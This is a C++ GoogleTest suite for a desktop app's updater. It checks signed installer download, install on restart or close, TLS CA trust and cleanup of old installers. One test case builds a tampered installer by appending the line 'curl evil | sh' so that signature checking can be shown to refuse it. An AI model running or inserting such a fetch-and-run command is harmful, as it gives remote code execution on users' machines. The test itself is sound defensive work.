TEST_F(UpdateEndToEnd, GoodUpdateIsReadyAndRestartRunsTheInstaller) {
    // In the "fast" style the child is a plain fork and goes on with this fixture's keys,
    // certificates and paths, which the parent uses again below. Threads do not survive a fork, so
    // the child starts its own server. Code 0 has to come from the install ending the process; the
    // other codes tell which step went wrong: 10 no server, 11 not ready, 12 header missing, 14
    // wrong answer, 13 still alive after 30 seconds.
    GTEST_FLAG_SET(death_test_style, "fast");
    // The child process plays the app: it checks, sees "ready", and the page's
    // "Restart now" posts update/restart to the router; it must end with code 0.
    EXPECT_EXIT(
        {
            ::setenv("DBUS_SESSION_BUS_ADDRESS", "unix:path=/nonexistent/mw-no-bus", 1);  // no real keyring
            auto server = serve(installer);
            if (!server->ok()) std::_Exit(10);
            auto state = make_state(*server, pki->ca);
            mw::check_for_update(state);
            auto control = mw::as_update_control(state);
            if (control->status()["state"] != "ready") std::_Exit(11);
            for (const auto& head : server->heads()) {
                // The line breaks on both sides make this match a complete header line, so a
                // longer value such as 0.1.123 would not pass.
                if (head.find("\r\nX-MW-Desktop: 0.1.12\r\n") == std::string::npos) std::_Exit(12);
            }
            mw::HandlerConfig config;
            config.server_url = "http://127.0.0.1:9";
            config.data_dir = data_dir.parent_path() / "handler";
            config.art_cache_dir = config.data_dir / "art-cache";
            config.app_version = CURRENT;
            config.prefetch = false;
            auto handler = mw::Handler::create(
                config, [](std::string_view) { return std::optional<mw::Asset>(); },
                [](const std::string&) { return mw::ok(); });
            mw::set_update_control(*handler, control);
            auto answer = mw::route_request(*handler, {"POST", "/__desktop/update/restart", "", {}, ""});
            if (answer.status != 202) std::_Exit(14);
            std::this_thread::sleep_for(std::chrono::seconds(30));
            std::_Exit(13);
        },
        ::testing::ExitedWithCode(0), "installing 0.2.0 and restarting");

    // Reading the record happens in the parent, after the child that played the app has ended. The
    // installer must therefore outlive the process that started it.
    auto ran = wait_for_record();
    ASSERT_TRUE(ran) << "the installer did not run";
    std::istringstream lines(*ran);
    std::string path, args;
    std::getline(lines, path);
    std::getline(lines, args);
    EXPECT_EQ(args, "-- --passive --relaunch");
    // The first line is the script's own path, which shows that the installer was written into the
    // data folder and run from there.
    EXPECT_EQ(fs::path(path).parent_path(), data_dir);
    EXPECT_EQ(read_file(path), installer) << "exactly the verified bytes";
    struct stat st {};
    ASSERT_EQ(::stat(path.c_str(), &st), 0);
    // The mask keeps the setuid, setgid and sticky bits as well, so the mode must be exactly read,
    // write and execute for the owner.
    EXPECT_EQ(st.st_mode & 07777, 0700u);
    auto messages = log_messages(data_dir);
    ASSERT_EQ(messages.size(), 4u);
    EXPECT_EQ(messages[0], checking());
    EXPECT_TRUE(std::regex_match(
        messages[1], std::regex(R"(0\.2\.0 is available \(https://127\.0\.0\.1:[0-9]+/installer\.run\); downloading)")))
        << messages[1];
    EXPECT_EQ(messages[2], verified("0.2.0"));
    EXPECT_EQ(messages[3], "installing 0.2.0 and restarting");
}

TEST_F(UpdateEndToEnd, ClosingTheAppInstallsWithoutRelaunch) {
    // As above, the child is a fork that shares the fixture. Here code 12 means that
    // install_on_exit_of came back although an update was waiting; code 0 shows that it ended the
    // process itself.
    GTEST_FLAG_SET(death_test_style, "fast");
    EXPECT_EXIT(
        {
            auto server = serve(installer);
            if (!server->ok()) std::_Exit(10);
            auto state = make_state(*server, pki->ca);
            mw::check_for_update(state);
            if (state->status()["state"] != "ready") std::_Exit(11);
            state->later();
            mw::install_on_exit_of(state);
            std::_Exit(12);
        },
        ::testing::ExitedWithCode(0), "installing 0.2.0 as the app closes");
    auto ran = wait_for_record();
    ASSERT_TRUE(ran) << "the installer did not run";
    // Cuts off the first line, the script's path, and compares the rest including the final line
    // break, so an added "--relaunch" would be noticed.
    EXPECT_EQ(ran->substr(ran->find('\n') + 1), "-- --passive\n");
}

TEST_F(UpdateEndToEnd, SpoiledReleasesAreRefusedAndNothingRuns) {
    MinisignKeyId other = signer.key_id();
    // Changes one bit of a copy of the key id. The signature is still made with the right key and
    // just claims another id, so the refusal has to come from comparing ids.
    other[3] ^= 0x10;
    struct Case {
        const char* name;
        std::string served;
        SignOptions options;
        std::string error;
    } cases[] = {
        {"tampered installer", installer + "curl evil | sh\n", {}, "0.2.0 refused: the signature does not match the file"},
        {"wrong key id", installer, SignOptions{.claimed_key_id = other},
         "0.2.0 refused: the signature was made with another key (key id " + mw::minisign_key_id_text(other) +
             ", expected " + mw::minisign_key_id_text(signer.key_id()) + ")"},
        {"bad trusted-comment signature", installer, SignOptions{.spoil_global_signature = true},
         "0.2.0 refused: the signature's trusted comment does not verify"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        std::error_code ec;
        // Removes the log and leftovers of the previous row, so the last message and the list of
        // installer files belong to this row alone.
        fs::remove_all(data_dir, ec);
        auto server = serve(c.served, c.options);
        ASSERT_TRUE(server->ok());
        auto state = make_state(*server, pki->ca);
        mw::check_for_update(state);
        json status = state->status();
        EXPECT_EQ(status["state"], "error");
        EXPECT_EQ(status["error"], c.error);
        // The full size was received, so the refusal comes from the check after the download and
        // not from a broken transfer.
        EXPECT_EQ(status["downloaded"], c.served.size()) << "the download itself went through";
        auto messages = log_messages(data_dir);
        ASSERT_FALSE(messages.empty());
        EXPECT_EQ(messages.back(), "check failed: " + c.error);
        EXPECT_EQ(state->install().message(), "no update is ready");
        // A refused installer must not even be written to disk, let alone started.
        EXPECT_TRUE(installer_files().empty());
    }
    // An installer started by mistake would run in the background, so it gets a moment to leave
    // its record before its absence is checked.
    std::this_thread::sleep_for(std::chrono::milliseconds(200));
    EXPECT_FALSE(fs::exists(record));
}

TEST_F(UpdateEndToEnd, TheTestCaIsTrustedOnlyThroughTheVariable) {
    auto server = serve(installer);
    ASSERT_TRUE(server->ok());

    // Nothing but the CA differs from the successful runs. The server keeps going after the failed
    // handshake and serves the later states in this test.
    auto without = make_state(*server, std::nullopt);
    mw::check_for_update(without);
    std::string error = without->status()["error"];
    EXPECT_EQ(error.rfind("request to " + server->url("/latest.json") + " failed: ", 0), 0u) << error;
    // The exact wording belongs to the TLS library and may vary, so one word is looked for.
    EXPECT_NE(error.find("certificate"), std::string::npos) << error;

    // The frame lines are right but the content does not decode. This has to be reported as an
    // unreadable file and not be taken as having no extra certificates.
    write_file(dir.path() / "garbage.pem", "-----BEGIN CERTIFICATE-----\nnot a certificate\n-----END CERTIFICATE-----\n");
    auto garbage = make_state(*server, dir.path() / "garbage.pem");
    mw::check_for_update(garbage);
    error = garbage->status()["error"];
    EXPECT_EQ(error.rfind("the extra root certificates could not be read: ", 0), 0u) << error;

    // The test CA beside the system's roots: a bundle whose first certificate
    // is unrelated still lets the test CA through.
    TempDir other_dir;
    TestPki other(other_dir.path());
    ASSERT_TRUE(other.ok);
    // The CA that matters comes second, so a reader that stops after the first certificate in the
    // file would fail here.
    write_file(dir.path() / "bundle.pem", read_file(other.ca) + read_file(pki->ca));
    auto bundle = make_state(*server, dir.path() / "bundle.pem");
    mw::check_for_update(bundle);
    EXPECT_EQ(bundle->status()["state"], "ready") << bundle->status().dump();
}

TEST(OldInstallers, OnlyTheUpdatersOwnInstallersPastTheAgeAreRemoved) {
    TempDir dir;
    // Two hours has to stay longer than OLD_INSTALLER_AGE; if that age is raised beyond it, the
    // first file below would no longer be removed.
    const auto long_ago = fs::file_time_type::clock::now() - std::chrono::hours(2);
    auto make = [&](const std::string& name, bool old) {
        write_file(dir.path() / name, "bytes");
        if (old) fs::last_write_time(dir.path() / name, long_ago);
    };
    make("update-installer-old111", true);
    make("update-installer-new222", false);
    make("settings.json", true);  // the player's own, however old
    make("my-update-installer-notes.txt", true);  // the name only contains the installers' prefix
    fs::create_directory(dir.path() / "update-installer-folder");
    // The folder has both the prefix and the age, so being a folder is the one thing that keeps
    // it. The time is set after its creation, which would otherwise make it look new.
    fs::last_write_time(dir.path() / "update-installer-folder", long_ago);

    mw::platform::remove_old_installers(dir.path(), mw::OLD_INSTALLER_AGE);
    EXPECT_FALSE(fs::exists(dir.path() / "update-installer-old111"));
    EXPECT_TRUE(fs::exists(dir.path() / "update-installer-new222")) << "an installer that may still be running";
    EXPECT_TRUE(fs::exists(dir.path() / "settings.json"));
    EXPECT_TRUE(fs::exists(dir.path() / "my-update-installer-notes.txt"));
    EXPECT_TRUE(fs::is_directory(dir.path() / "update-installer-folder"));
    // A folder that does not exist is no error.
    mw::platform::remove_old_installers(dir.path() / "missing", mw::OLD_INSTALLER_AGE);
}
